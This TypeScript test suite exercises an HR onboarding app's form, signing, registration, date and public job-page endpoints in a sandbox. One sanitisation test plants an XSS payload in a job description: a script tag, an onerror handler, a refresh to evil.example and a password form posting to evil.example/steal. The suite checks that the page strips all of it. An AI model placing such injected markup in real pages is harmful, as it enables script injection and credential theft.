/*
 * Drives the onboarding form endpoints, the public job page and the design-form page over HTTP
 * against a started sandbox, and calls dateText directly. A typical test fetches the groups of a
 * form, passes them through requestData with some answers, posts them for a preview or a
 * signature, then reads the PDF text or the document list again to see the effect. The tests share
 * one sandbox, Olivia's headers and an early list of her documents. Signed files, a changed job
 * description and expired sessions stay in that sandbox, so a test that needs an unsigned document
 * must use one that no earlier test has signed.
 */
import assert from 'node:assert/strict';
import { after, before, describe, mock, test } from 'node:test';

import { PDFDocument } from 'pdf-lib';

import { DEMO_CANDIDATES, DEMO_PASSWORD } from '../area';
import type { TestSandbox } from '../testing';
import type { Answer } from './candidate/testRequests';
import { call } from './candidate/testRequests';
import { resumeText } from './files/resumeText';
import { dateText } from './forms/documents';
import { I9_CITIZENSHIP_TITLE, I9_CONDITIONAL_TITLES } from './forms/fields';
import { startTestSandbox } from '../testing';

type Rec = Record<string, unknown>;
/**
 * The assertions below show the codes: type 2 is a check box, 3 a radio group, 4 and 9 are text.
 * The flag `mandatory` is a number, 1 or 0, not a boolean. For a choice, `value` holds the whole
 * item, its "_N" ending included.
 */
type Field = { name: string; type: number; value: string; mandatory: number; items: string[] };
/**
 * Keyed by group title. The order of the keys is the order of the groups on the form, which the
 * Form I-9 test relies on when it counts positions.
 */
type Fields = Record<string, Field[]>;

// A 1x1 PNG.
const PNG =
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';

/**
 * Assigned in `before`, so it can be read inside tests but not while a `describe` body is being
 * collected.
 */
let sb: TestSandbox;
/**
 * Request headers of the signed-in onboarding candidate. The last test expires the sessions and
 * assigns fresh headers here.
 */
let olivia: Record<string, string>;
/**
 * A snapshot taken before anything is signed. Its ids stay usable, but its `doclist` values go
 * stale, so a test that checks for a new file calls `documents` again.
 */
let docs: Rec[];

const signIn = (who: keyof typeof DEMO_CANDIDATES) => sb.login(DEMO_CANDIDATES[who].email, DEMO_PASSWORD);

/**
 * The list answers with entries that each carry their own `candidateOnboardings`; flattening them
 * gives one array of documents to search by id or file name.
 */
async function documents(headers: Record<string, string>): Promise<Rec[]> {
  const list = await call(sb, headers, 'GET', 'onboarding/onboardinglist');
  return (list.body as Rec[]).flatMap((p) => p.candidateOnboardings as Rec[]);
}
/**
 * Picks by file name within the snapshot, and `nth` tells documents of the same name apart, as
 * with the two I9 entries. The cast hides a miss: an unknown name gives undefined and fails where
 * its `id` is read.
 */
const doc = (fileName: string, nth = 0) => docs.filter((d) => d.fileName === fileName)[nth] as Rec;

/** The groups as the form-filling screen sends them back, with answers written in by field name. */
function requestData(fields: Fields, answers: Record<string, string>, extra: Rec = {}): Rec {
  // `extra` is spread first, so it cannot replace `formFields`. The record of groups becomes a
  // list of title and fields, and an answer goes to whichever fields bear its name. Because of
  // `??`, an empty string clears a value, while a name without an answer keeps what the server
  // sent.
  return {
    ...extra,
    formFields: Object.entries(fields).map(([title, list]) => ({
      title,
      formFields: list.map((f) => ({ ...f, value: answers[f.name] ?? f.value })),
    })),
  };
}

/**
 * Turns a PDF response into its text, so callers can look for words in it.
 */
async function pdfAnswer(res: Response): Promise<string> {
  // The message is evaluated even when the status is 200. Without the clone it would use up the
  // body, and the `arrayBuffer` call below would fail.
  assert.equal(res.status, 200, await res.clone().text());
  assert.equal(res.headers.get('content-type'), 'application/pdf');
  const bytes = Buffer.from(await res.arrayBuffer());
  // Loading throws on bytes that do not parse as a PDF, so this checks the structure as well as
  // the header above.
  const pdf = await PDFDocument.load(bytes);
  assert.ok(pdf.getPageCount() >= 1);
  return resumeText(bytes, 'pdf');
}

/**
 * Hands back the raw Response because `pdfAnswer` has to read the status, the content type and the
 * bytes itself.
 */
function postJson(
  headers: Record<string, string>,
  path: string,
  body: unknown,
  deployment: 'US' | 'UK' = 'US',
) {
  return fetch(sb.url(deployment, path), {
    method: 'POST',
    headers: { ...headers, 'Content-Type': 'application/json' },
    body: JSON.stringify(body),
  });
}

/**
 * A refusal must carry its status and also an `error` string in a JSON body. The body goes into
 * the failure message, so an unexpected answer shows its cause.
 */
function assertRefused(answer: Answer, status: number, what: string): void {
  assert.equal(answer.status, status, `${what}: ${JSON.stringify(answer.body)}`);
  assert.equal(typeof (answer.body as Rec).error, 'string', what);
}

// The order is fixed: signing in needs the running sandbox, and the document list needs the
// candidate's headers.
before(async () => {
  sb = await startTestSandbox();
  olivia = await signIn('onboarding');
  docs = await documents(olivia);
});
after(() => sb.close());

describe('form fields', () => {
  test('the application form holds a group of every kind the form screen reads', async () => {
    const jobs = await call(sb, olivia, 'GET', 'job/listall');
    // Accepts two shapes of the job list, an object with `jobs` or a bare array. On an array
    // `.jobs` is undefined, so the lookup falls through to the first element.
    const jobId = ((jobs.body as Rec).jobs as Rec[] | undefined)?.[0]?.id ?? (jobs.body as Rec[])[0]?.id;
    const answer = await call(sb, olivia, 'GET', `onboarding/application/formfields/${String(jobId)}`);
    assert.equal(answer.status, 200, JSON.stringify(answer.body));
    const record = answer.body as { docid: string; docname: string; formFields: Fields };
    assert.equal(record.docid, '101');
    assert.equal(record.docname, 'Tovrin Application Form');
    const groups = Object.entries(record.formFields);
    const titles = groups.map(([t]) => t);
    // Passes when at least one group fits, and the same group may satisfy several calls. The
    // predicates read `f[0]`, so a group without fields would throw instead of failing with
    // `what`.
    const has = (pred: (title: string, fields: Field[]) => boolean, what: string) =>
      assert.ok(
        groups.some(([t, f]) => pred(t, f)),
        what,
      );
    has((_t, f) => f[0].type === 4, 'text 4');
    has((_t, f) => f[0].type === 9, 'text 9');
    // Radio items end in an underscore and a number, as in "A lawful permanent resident_3"; the
    // preview test checks that this ending is not printed.
    has((_t, f) => f[0].type === 3 && f[0].items.some((i) => /_\d+$/.test(i)), 'radio with _N items');
    has((_t, f) => f[0].type === 2 && f.length === 1, 'single check box');
    has((_t, f) => f[0].type === 2 && f.length > 1 && f.every((x) => x.items.includes('Off')), 'check boxes');
    // Signature groups are left out, so an ordinary group has to supply the type outside the four
    // known ones.
    has((_t, f) => ![2, 3, 4, 9].includes(f[0].type) && !_t.includes('SIGNATURE'), 'unknown type');
    has((_t, f) => f[0].mandatory === 1, 'mandatory');
    has((_t, f) => f[0].mandatory === 0, 'optional');
    // Titles carry markup and markers of their own, so these are substring checks. "<br>" and
    // "<br/>" are both listed because neither contains the other.
    for (const part of [
      'TITLE_',
      '<hr>',
      '<br>',
      '<br/>',
      '<b>',
      '__[[',
      'TITLE_SIGNATURE_',
      'TITLE_SIGNATURE_DATE_',
    ])
      assert.ok(
        titles.some((t) => t.includes(part)),
        part,
      );
    // The match is case-sensitive: "mail" fits both "Email" and "E-mail". Signature groups are
    // excluded so they cannot stand in for an ordinary question.
    for (const word of ['mail', 'Date', 'ZIP', 'Social', 'Telephone'])
      assert.ok(
        titles.some((t) => t.includes(word) && !t.includes('SIGNATURE')),
        word,
      );

    const unknown = await call(sb, olivia, 'GET', 'onboarding/application/formfields/999999');
    assertRefused(unknown, 404, 'unknown job');
  });

  test('the Form I-9 has its citizenship group, then the six conditional groups, then signatures', async () => {
    const answer = await call(sb, olivia, 'GET', `onboarding/formfields/${String(doc('I9').id)}`);
    const titles = Object.keys(answer.body as Fields);
    const at = titles.findIndex((t) => t.includes(I9_CITIZENSHIP_TITLE));
    // Covers two failures at once: -1 means the group is missing, and 0 would mean that nothing
    // comes before it.
    assert.ok(at > 0);
    const citizenship = (answer.body as Fields)[titles[at]][0];
    // Cuts each item from its last underscore, so "A lawful permanent resident_3" gives "_3". The
    // comparison fixes both the number of choices and their order.
    assert.deepEqual(
      citizenship.items.map((i) => i.slice(i.lastIndexOf('_'))),
      ['_1', '_2', '_3', '_4'],
    );
    // The conditional groups must follow the citizenship group directly and in the order of the
    // constant: entry 0 at `at + 1`, entry 1 at `at + 2`, and so on.
    I9_CONDITIONAL_TITLES.forEach((text, i) => assert.ok(titles[at + 1 + i].includes(text), text));
    assert.ok(titles.some((t) => t.includes('TITLE_COUNTERSIGNATURE')));
  });

  test('each document answers its own kind of form, and only to its candidate', async () => {
    // `headers` is a function so that a case which needs another sign-in performs it when its turn
    // comes, not while the table is built.
    const cases: [
      what: string,
      headers: () => Promise<Record<string, string>>,
      id: unknown,
      check: (a: Answer) => void,
    ][] = [
      [
        'signature groups only',
        async () => olivia,
        doc('POLICY_ACK').id,
        (a) => {
          const titles = Object.keys(a.body as Fields);
          // The length check is needed because `every` is true for an empty list, which would let
          // a form without groups pass.
          assert.ok(titles.length > 0 && titles.every((t) => t.includes('TITLE_SIGNATURE_')));
        },
      ],
      [
        'an upload document has no form',
        async () => olivia,
        doc('photo-id').id,
        (a) => assertRefused(a, 404, 'upload'),
      ],
      ['another candidate', () => signIn('newcomer'), doc('W4').id, (a) => assertRefused(a, 404, 'other')],
      ['a bad id', async () => olivia, 'abc', (a) => assertRefused(a, 400, 'bad id')],
    ];
    // The request is sent before the subtest starts, so the subtest holds just the check. Awaiting
    // it keeps the parent test open until the subtest has finished.
    for (const [what, headers, id, check] of cases) {
      const answer = await call(sb, await headers(), 'GET', `onboarding/formfields/${String(id)}`);
      await test(what, () => check(answer));
    }
  });

  test("the representative is the firm's own for one Form I-9 and left to the candidate for the other", async () => {
    // Olivia has two documents named I9. Their order in the list decides which one leaves the
    // representative to her (`a`) and which one names the firm's own (`b`).
    const [first, second] = [doc('I9', 0), doc('I9', 1)];
    const a = await call(sb, olivia, 'GET', `onboarding/authrep/?docid=${String(first.id)}`);
    const b = await call(sb, olivia, 'GET', `onboarding/authrep/?docid=${String(second.id)}`);
    assert.equal((a.body as Rec).internalmember, false);
    // The strict deep comparison also fails on additional keys, so the answer may hold these five
    // and nothing else.
    assert.deepEqual(b.body, {
      internalmember: true,
      firstname: 'Grace',
      lastname: 'Miller',
      email: 'grace.miller@example.com',
      phone: '2125550188',
    });
    const other = await call(
      sb,
      await signIn('newcomer'),
      'GET',
      `onboarding/authrep/?docid=${String(first.id)}`,
    );
    // The document exists, yet another candidate gets 404, the status also expected for an unknown
    // job.
    assertRefused(other, 404, 'another candidate');
  });

  test('the registration form needs no account and carries the names typed so far', async () => {
    // These headers belong to a session in which nobody has signed in.
    const headers = await sb.session();
    const query = new URLSearchParams({
      docid: '101',
      first_name: 'Rita',
      last_name: 'Moss',
      email: 'rita@example.com',
    });
    const answer = await call(
      sb,
      headers,
      'GET',
      `onboarding/reg_application/formfields?${query.toString()}`,
    );
    assert.equal(answer.status, 200, JSON.stringify(answer.body));
    // Reads the first field of each group, so a prefilled name has to arrive as the first value of
    // its group.
    const values = Object.values(answer.body as Fields).map((f) => f[0].value);
    for (const v of ['Rita', 'Moss', 'rita@example.com']) assert.ok(values.includes(v), v);
    const wrong = await call(sb, headers, 'GET', 'onboarding/reg_application/formfields?docid=999');
    assertRefused(wrong, 404, 'another form');
  });
});

describe('generated and signed documents', () => {
  test('a preview is a PDF of the filled answers, with choice endings hidden', async () => {
    const i9 = doc('I9');
    // The groups are fetched first because the preview posts the complete form back, not just the
    // changed answers.
    const fields = (await call(sb, olivia, 'GET', `onboarding/formfields/${String(i9.id)}`)).body as Fields;
    const res = await postJson(
      olivia,
      'onboarding/formfields',
      requestData(
        fields,
        { last_name: 'Banks', city: 'Springfield', citizenship: 'A lawful permanent resident_3' },
        {
          onboardingid: i9.id,
          docid: i9.id,
          dtype: 3,
          wit_first: 'Wanda',
          wit_last: 'Reyes',
          wit_email: 'w@example.com',
          wit_phone: '2125550100',
        },
      ),
    );
    const text = await pdfAnswer(res);
    // "Springfield" comes from an answer matched by field name, while "Wanda" comes from
    // `wit_first` in the extra properties. Both routes have to reach the PDF.
    for (const part of ['Form I-9', 'Springfield', 'A lawful permanent resident', 'Wanda', 'Preview'])
      assert.ok(text.includes(part), part);
    // The answer sent was "A lawful permanent resident_3". The loop above found the label, and
    // this shows that its "_3" was dropped.
    assert.ok(!text.includes('resident_3'));
  });

  test('signing an onboarding form adds a signed file, so the document moves from Missing to Pending', async () => {
    const ack = doc('POLICY_ACK');
    // A precondition: this document must still be unsigned here, or the later count of one file
    // would prove nothing.
    assert.equal((ack.doclist as unknown[]).length, 0);
    const fields = (await call(sb, olivia, 'GET', `onboarding/formfields/${String(ack.id)}`)).body as Fields;
    const data = requestData(fields, {}, { onboardingid: ack.id, docid: ack.id });

    // The second signature is well-formed base64 whose bytes are not a PNG, so the content of the
    // image is tested and not just its encoding.
    for (const [what, signature, status] of [
      ['no signature', undefined, 400],
      ['not a PNG', Buffer.from('GIF89a-not-a-png').toString('base64'), 400],
    ] as const) {
      const refused = await call(sb, olivia, 'POST', 'onboarding/formfields/sign', { ...data, signature });
      assertRefused(refused, status, what);
    }
    // Asks the server again, since the snapshot in `docs` would show an empty list whatever the
    // refused requests had done.
    assert.equal(((await documents(olivia)).find((d) => d.id === ack.id)?.doclist as unknown[]).length, 0);

    // Here the PNG is sent as a data URL, while the application form tests send bare base64; both
    // forms are accepted.
    const signed = await call(sb, olivia, 'POST', 'onboarding/formfields/sign', {
      ...data,
      signature: `data:image/png;base64,${PNG}`,
    });
    assert.equal(signed.status, 200, JSON.stringify(signed.body));
    const after = (await documents(olivia)).find((d) => d.id === ack.id) as Rec;
    const files = after.doclist as Rec[];
    assert.equal(files.length, 1);
    // The id returned by signing must be the id of the listed file, because the download below is
    // addressed by it.
    assert.equal(files[0].id, (signed.body as Rec).id);
    assert.equal(files[0].documentType, 0);
    const preview = await fetch(sb.url('US', `onboarding/attachement/${String(files[0].id)}`), {
      headers: olivia,
    });
    const text = await pdfAnswer(preview);
    // No answers were written into this form, so the signer's name has to come from somewhere
    // other than `requestData`'s answers.
    assert.ok(text.includes('Signed electronically by Olivia Banks'));
  });

  test('a multipart sign request with the signature as a file part is taken as well', async () => {
    const w4 = doc('W4');
    const fields = (await call(sb, olivia, 'GET', `onboarding/formfields/${String(w4.id)}`)).body as Fields;
    const form = new FormData();
    // The request that the JSON variant sends as its body travels here as JSON text in the part
    // "data", with the signature as a separate file part.
    form.append(
      'data',
      JSON.stringify(requestData(fields, { dependents: '2' }, { onboardingid: w4.id, docid: w4.id })),
    );
    form.append('signature', new Blob([Buffer.from(PNG, 'base64')], { type: 'image/png' }), 'signature.png');
    // No Content-Type is set by hand: `fetch` derives it from the FormData together with the
    // boundary, without which the parts could not be separated.
    const res = await fetch(sb.url('US', 'onboarding/formfields/sign'), {
      method: 'POST',
      headers: olivia,
      body: form,
    });
    assert.equal(res.status, 200, await res.text());
    const files = ((await documents(olivia)).find((d) => d.id === w4.id) as Rec).doclist as Rec[];
    assert.equal(files.length, 1);
  });

  test('signing the application form puts it on file for the candidate', async () => {
    const nora = await signIn('newcomer');
    // A function rather than a stored value, so each call asks the server for the current state.
    const status = () => call(sb, nora, 'GET', 'user/applicationformstatus');
    assert.equal((await status()).body, false);
    const jobs = await call(sb, nora, 'GET', 'job/listall');
    const jobId = ((jobs.body as Rec).jobs as Rec[] | undefined)?.[0]?.id ?? (jobs.body as Rec[])[0]?.id;
    const record = (await call(sb, nora, 'GET', `onboarding/application/formfields/${String(jobId)}`))
      .body as {
      docid: string;
      formFields: Fields;
    };
    // The application form has no onboarding document of its own here, so the form's `docid` fills
    // both id properties.
    const data = requestData(
      record.formFields,
      { first_name: 'Nora', eligible: 'Yes_1' },
      { docid: record.docid, onboardingid: record.docid },
    );
    const preview = await pdfAnswer(await postJson(nora, 'onboarding/application/formfields', data));
    assert.ok(preview.includes('Nora') && preview.includes('Yes'));
    // `docid` is written after the spread and so replaces the right one, leaving the answers and
    // the signature as they are in the accepted request below.
    const wrongDoc = await call(sb, nora, 'POST', 'onboarding/application/formfields/sign', {
      ...data,
      docid: '5',
      signature: PNG,
    });
    assertRefused(wrongDoc, 404, 'another document id');
    // Still false after a preview and a refused signature, so neither of them puts the form on
    // file.
    assert.equal((await status()).body, false);
    const signed = await call(sb, nora, 'POST', 'onboarding/application/formfields/sign', {
      ...data,
      signature: PNG,
    });
    assert.equal(signed.status, 200, JSON.stringify(signed.body));
    assert.equal((await status()).body, true);
  });

  test('a registration form signed before the account exists is linked to the new account', async () => {
    // The same session headers are used from fetching the form to registering, since no account
    // exists until the last request.
    const headers = await sb.session();
    const fields = (await call(sb, headers, 'GET', 'onboarding/reg_application/formfields?docid=101'))
      .body as Fields;
    const data = requestData(
      fields,
      { first_name: 'Rita', last_name: 'Moss' },
      { docid: '101', onboardingid: '101' },
    );
    const text = await call(sb, headers, 'GET', 'onboarding/reg_previewtext?first_name=Rita&last_name=Moss');
    assert.match(text.body as string, /Rita Moss/);
    // The path segment differs by direction: the fields are read under `reg_application` but
    // posted under `application_reg`.
    const preview = await pdfAnswer(await postJson(headers, 'onboarding/application_reg/formfields', data));
    assert.ok(preview.includes('Rita'));
    const signed = await call(sb, headers, 'POST', 'onboarding/application_reg/formfields/sign', {
      ...data,
      signature: PNG,
    });
    assert.equal(signed.status, 200, JSON.stringify(signed.body));
    const key = (signed.body as Rec).signedFormKey;
    assert.equal(typeof key, 'string');

    // The whole answer of the sign request, with its `signedFormKey`, is passed along as
    // `signPDFRequest`; this is what ties the earlier form to the new account. `canddata` is
    // itself a JSON string inside the JSON body.
    const registered = await call(sb, headers, 'PUT', 'reg/register_with_webform', {
      canddata: JSON.stringify({
        first_name: 'Rita',
        last_name: 'Moss',
        email: 'rita.moss@example.com',
        password: 'Secret#123',
      }),
      udf: [],
      qualification: { catidstr: '', categories: [] },
      signPDFRequest: signed.body,
    });
    assert.equal(registered.status, 200, JSON.stringify(registered.body));
    // Reads the link from the US database directly, by the key that signing returned, and compares
    // it with the id that registration answered.
    const row = sb.app.sandbox.dbs.US.prepare(
      'SELECT candidate_id FROM signed_registration_forms WHERE signed_form_key = ?',
    ).get(key) as { candidate_id: number };
    assert.equal(row.candidate_id, (registered.body as Rec).id);
  });
});

describe('dates written into documents', () => {
  test("are the calendar day of the deployment's time zone, not of UTC", () => {
    // Each case is instant, day-first flag, zone and expected text. 03:00 UTC on 3 January is
    // 21:00 on the 2nd in Chicago, giving 01/02/2027. 23:30 UTC on 30 June is 00:30 on 1 July in
    // London's summer time, giving 01/07/2027. The flag sets the order of day and month, the zone
    // sets the day.
    const cases: [string, boolean, string, string][] = [
      ['2027-01-03T03:00:00Z', false, 'America/Chicago', '01/02/2027'],
      ['2027-01-03T03:00:00Z', true, 'Europe/London', '03/01/2027'],
      ['2027-06-30T23:30:00Z', true, 'Europe/London', '01/07/2027'],
      ['2027-06-30T23:30:00Z', false, 'America/Chicago', '06/30/2027'],
      ['2027-01-03T03:00:00Z', false, 'Asia/Tokyo', '01/03/2027'],
    ];
    for (const [at, uk, timeZone, expected] of cases)
      assert.equal(dateText(new Date(at), { uk, timeZone }), expected, `${at} in ${timeZone}`);
  });

  test("a signature preview at 9 pm in Chicago is dated that day, in each deployment's zone", async () => {
    const us = await sb.session('US');
    const uk = await sb.session('UK');
    // Just `Date` is replaced, so real timers keep running for the requests. The server sees the
    // fixed time because the sandbox runs in this same process.
    mock.timers.enable({ apis: ['Date'], now: new Date('2027-01-03T03:00:00Z') });
    try {
      const path = 'onboarding/reg_previewtext?first_name=Rita&last_name=Moss';
      // The `$` requires the date to end the text. The same instant is still 2 January in Chicago
      // but already 3 January in London.
      assert.match((await call(sb, us, 'GET', path)).body as string, /Date: 01\/02\/2027$/);
      assert.match(
        (await call(sb, uk, 'GET', path, undefined, 'json', 'UK')).body as string,
        /Date: 03\/01\/2027$/,
      );
    } finally {
      // Runs even when an assertion fails; otherwise the tests that follow would go on with a
      // frozen date.
      mock.timers.reset();
    }
  });
});

describe('the public job page', () => {
  test('shows the shared job and a plain "not found" page for a wrong link', async () => {
    const jobs = await call(sb, await sb.session(), 'GET', 'job/listall');
    const job = (((jobs.body as Rec).jobs as Rec[] | undefined) ?? (jobs.body as Rec[]))[0];
    // `a` names the portal and `id` the job. `prefix` selects a deployment's path, and the empty
    // default goes through the root.
    const page = (query: string, prefix = '') =>
      fetch(`${sb.origin}${prefix}/candidates/myjobs/openjob_outside.jsp?${query}`);
    const good = await page(`a=tovrin-us-7Q2XK9&id=${String(job.id)}`);
    assert.equal(good.status, 200);
    const html = await good.text();
    assert.ok(html.includes(String(job.title)) && html.includes(String(job.refNo)));
    // A wrong portal, an unknown job and an id that is not a number must look the same to the
    // visitor: status 404 and the same words.
    for (const query of [
      `a=wrong&id=${String(job.id)}`,
      'a=tovrin-us-7Q2XK9&id=999999',
      'a=tovrin-us-7Q2XK9&id=x',
    ]) {
      const bad = await page(query);
      assert.equal(bad.status, 404, query);
      assert.match(await bad.text(), /Not found/);
    }
    // A UK link carries only the host, so it reaches the UK page through the root.
    const uk = await page('a=tovrin-uk-3M8RV4&id=1');
    // `fetch` follows redirects, so `url` is the address finally reached and shows that the root
    // sent the request on to the UK path.
    assert.ok(uk.url.includes('/uk/candidates/myjobs/openjob_outside.jsp'));
    // The link that worked through the root must fail under `/uk`, so the prefix does not fall
    // back to the US portal.
    const wrongPortal = await page(`a=tovrin-us-7Q2XK9&id=${String(job.id)}`, '/uk');
    assert.equal(wrongPortal.status, 404);
  });
});

describe('the public job page under a planted description', () => {
  test('shows the formatting and links, runs nothing, refreshes to nowhere and posts no form', async () => {
    // The first paragraph holds markup that must survive; the rest holds a script, an event
    // handler, a refresh, a form and a frame that must not.
    const planted =
      '<p>Duties <b>here</b> <a href="https://example.com/more">More</a></p>' +
      '<script>alert(1)</script><img src=x onerror="alert(1)"><meta http-equiv="refresh" content="0;url=https://evil.example/">' +
      '<form action="https://evil.example/steal"><input name="pwd"></form><iframe srcdoc="<b>x</b>"></iframe>';
    const db = sb.app.sandbox.dbs.US;
    const { id } = db.prepare('SELECT id FROM jobs WHERE is_open = 1 ORDER BY id LIMIT 1').get() as {
      id: number;
    };
    // Written straight into the database, so nothing but the page itself stands between this text
    // and the reader. The row keeps the planted description for the rest of the run.
    db.prepare('UPDATE jobs SET description_html = ? WHERE id = ?').run(planted, id);
    const res = await fetch(`${sb.origin}/candidates/myjobs/openjob_outside.jsp?a=tovrin-us-7Q2XK9&id=${id}`);
    const html = await res.text();
    // The paragraph has to come through character for character, link address included, so
    // stripping too much fails as well.
    assert.ok(html.includes('<p>Duties <b>here</b> <a href="https://example.com/more">More</a></p>'), html);
    assert.doesNotMatch(html, /<script|onerror|http-equiv="refresh"|<form|<input|<iframe|evil\.example/);
    // The pattern also fixes the order: `default-src` has to come before `form-action` in the
    // header.
    assert.match(res.headers.get('content-security-policy') ?? '', /default-src 'none'.*form-action 'none'/);
  });
});

describe('storing a design form from its page', () => {
  test("needs every required answer and a live token of the document's candidate", async () => {
    const contact = doc('CONTACT_DETAILS');
    // The default headers are evaluated at each call, so `store(full)` uses whatever token
    // `olivia` holds at that moment. The final calls depend on this after the new sign-in.
    const store = (
      inputs: Rec,
      headers: Record<string, string> = { token: olivia.token },
      type = 'application/json',
    ) =>
      fetch(`${sb.origin}/candidates/unreg/signPDF_mobile.jsp`, {
        method: 'POST',
        headers: { 'Content-Type': type, ...headers },
        body: JSON.stringify({
          role: '0',
          docid: '0',
          id: String(DEMO_CANDIDATES.onboarding.id),
          filecode: 'CONTACT_DETAILS',
          onboardingid: String(contact.id),
          teamid: '1',
          inputs,
        }),
      });
    const full = {
      address1: '1 Main St',
      city: 'Austin',
      state: 'TX',
      zip: '78701',
      cell_phone: '5125550100',
    };
    // The key is still present, so this shows that an empty string counts as a missing answer; the
    // error must name the field.
    const missing = await store({ ...full, city: '' });
    assert.equal(missing.status, 400);
    assert.match(((await missing.json()) as Rec).error as string, /City/);

    const nora = await signIn('newcomer');
    // Building this table starts the four requests at once, and the loop below awaits them in
    // turn. A missing token gives 401, a live token of the wrong holder 404. The last case has the
    // right token and body but a type that a plain HTML form can send across sites, and gets 415.
    const refused: [what: string, res: Promise<Response>, status: number][] = [
      ['no token', store(full, {}), 401],
      ['a session without a candidate', store(full, { token: (await sb.session()).token }), 404],
      ["another candidate's token", store(full, { token: nora.token }), 404],
      ['a plain form of another site', store(full, { token: olivia.token }, 'text/plain'), 415],
    ];
    for (const [what, res, status] of refused) assert.equal((await res).status, status, what);
    // Has to come after the cases above, which need live tokens. It makes the token in `olivia`
    // stale.
    await sb.admin('POST', 'sessions/expire');
    assert.equal((await store(full)).status, 401, 'an expired token');
    // Replaces the shared headers, because both the document list and the last `store` call need a
    // live token again.
    olivia = await signIn('onboarding');
    const files = async () => (await documents(olivia)).find((x) => x.id === contact.id)?.doclist as Rec[];
    // Checked once after the refused requests, so one stored file from any of them would show up
    // here.
    assert.equal((await files()).length, 0, 'nothing is stored for a refused form');
    assert.equal((await store(full)).status, 200);
    assert.equal((await files()).length, 1);
  });
});
